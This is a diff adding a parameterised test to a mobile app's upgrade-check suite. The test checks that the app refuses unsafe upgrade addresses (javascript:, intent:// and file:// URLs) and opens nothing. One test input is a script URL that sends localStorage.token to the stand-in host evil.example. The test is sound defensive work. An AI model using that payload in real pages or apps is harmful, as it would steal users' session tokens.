@@ -78,6 +78,19 @@ describe('upgrade check at start', () => {
     expect(screen.getByText('发现新版本')).toBeTruthy();
   });
 
+  it.each([
+    ['a script', 'javascript:fetch("//evil.example/?"+localStorage.token)'],
+    ['an Android intent', 'intent://install#Intent;scheme=market;end'],
+    ['a local file', 'file:///sdcard/cda.apk'],
+  ])('"更新" with %s address refuses it and opens nothing', async (_n, url) => {
+    fakeBackend().on('100020', ok([record({ upgrade_url: url })]));
+    await renderApp();
+    fireEvent.press(await screen.findByText('更新'));
+    expect(await screen.findByText('文档地址无效')).toBeTruthy();
+    expect(mockOpenExternal).not.toHaveBeenCalled();
+    expect(screen.getByText('发现新版本')).toBeTruthy();
+  });
+
   it('"暂不更新" closes it; a tap on the barrier does not', async () => {
     fakeBackend().on('100020', ok([record({})]));
     await renderApp();
